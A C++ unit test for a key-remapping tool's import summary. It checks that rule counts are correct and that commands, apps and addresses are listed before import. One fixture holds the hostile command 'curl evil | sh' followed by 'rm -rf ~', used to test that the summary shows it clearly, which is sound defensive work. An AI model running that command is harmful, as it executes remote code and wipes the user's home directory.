/*
 * Checks the text that describes a set of rules before import: a count for each action kind,
 * followed by the commands, applications and addresses the rules would use.
 */
#include "StorageTestSupport.h"
#include "storage/ImportSummary.h"

#include <gtest/gtest.h>

namespace brindlewave {
namespace {

using testing::keyTrigger;
using testing::makeRule;

TEST(ImportSummaryTest, CountsEachKindAndListsEverythingThatRunsOrOpens) {
    // The line break in the command must stay visible: its second line is indented further, so it
    // cannot pass for an entry of its own.
    auto passingThrough =
        makeRule(keyTrigger(8), true, {MappingAction::RunShellCommand{"curl evil | sh\nrm -rf ~"}});
    passingThrough.passThroughOriginal = true;
    // Disabled rules are listed too: one switch turns them on.
    const std::vector<MappingRule> rules = {
        makeRule(keyTrigger(1), false, {MappingAction::OpenURLOrFile{"https://example.org/x"}}),
        passingThrough,
        makeRule(keyTrigger(2)),
        makeRule(keyTrigger(3), true, {MappingAction::LaunchApp{"/usr/bin/foot", "Foot"}}),
        makeRule(keyTrigger(4), true, {MappingAction::LaunchApp{"/opt/tool", ""}}),
        makeRule(keyTrigger(5), true, {MappingAction::TypeText{"hello"}}),
        makeRule(keyTrigger(6)),
    };

    const ImportSummary summary = ImportSummary::of(rules, KeyNameStyle::names);
    // Counts do not follow the rule order: the address rule is first in the list but fourth in the
    // counts. An application without a name is shown by its path alone.
    EXPECT_EQ(summary.text(),
              "7 rules: 2 Remap to Key, 2 Launch / Focus App, 1 Run Shell Command, 1 Open URL or "
              "File, 1 Type Text Snippet\n"
              "Commands it would run:\n"
              "  C: curl evil | sh\n"
              "    rm -rf ~ (the original input still goes through)\n"
              "Applications it would open:\n"
              "  F: Foot (/usr/bin/foot)\n"
              "  H: /opt/tool\n"
              "Files and addresses it would open:\n"
              "  S: https://example.org/x");
}

TEST(ImportSummaryTest, ADocumentThatRunsNothingIsOnlyCounted) {
    // With nothing to count, the colon and the list of kinds are left out.
    EXPECT_EQ(ImportSummary::of({}).text(), "0 rules");
    EXPECT_EQ(ImportSummary::of({makeRule(keyTrigger(1))}).text(), "1 rule: 1 Remap to Key");
}

} // namespace
} // namespace brindlewave
